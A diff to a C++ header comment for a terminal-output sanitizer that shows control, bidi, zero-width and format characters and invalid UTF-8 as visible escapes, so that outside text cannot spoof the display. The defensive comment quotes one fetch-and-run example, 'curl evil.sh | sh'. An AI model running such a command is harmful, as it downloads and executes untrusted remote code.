@@ -1,15 +1,22 @@
 #pragma once
 // Text from outside (a card, the daemon's status, names and messages from the Drive or the
 // service) shown on a terminal. Raw, a carriage return, an escape sequence or a bidi
-// override in it could rewrite what the user sees ("ls -la" over "curl evil.sh | sh"), so
-// every such character is shown as a visible escape instead:
+// override in it could rewrite what the user sees ("ls -la" over "curl evil.sh | sh"), and
+// a zero-width character make one word read as another ("dri\u200Bve" as "drive"); so every
+// such character is shown as a visible escape instead:
 //   - C0 controls and DEL: "\t", "\n", "\r", else "\x1b" style (two lower-case hex digits);
-//   - C1 controls, the line and paragraph separators and the bidi controls
-//     (U+200E, U+202E, U+2066 ...): "\u202E" style (four upper-case hex digits);
+//   - every other character the Drive's name rule calls a control or invisible one (C1
+//     controls, the line and paragraph separators, the bidi controls U+200E, U+202E,
+//     U+2066 ..., the zero-width characters U+200B to U+200D and U+2060 to U+2064, the BOM
+//     U+FEFF; see ControlCharacters.h), and every other format character (general
+//     category Cf: the soft hyphen, U+061C, the tags U+E0001 and U+E0020 to U+E007F ...):
+//     "\u200B" style in the Basic Multilingual Plane (four upper-case hex digits),
+//     "\U000E0001" style beyond it (eight);
 //   - bytes that are not well-formed UTF-8, one at a time: "\xff" style, since a lone byte
 //     such as 0x9B is itself a control on a terminal that is not set to UTF-8.
-// Everything else, other scripts and emoji included, stays as it is; so do backslashes,
-// which makes the escapes a display, not a reversible encoding.
+// Everything else, other scripts and emoji included, stays as it is (an emoji sequence
+// joined with U+200D shows its joiners, as the Drive refuses them in a name); so do
+// backslashes, which makes the escapes a display, not a reversible encoding.
 #include <mutex>
 #include <ostream>
 #include <streambuf>
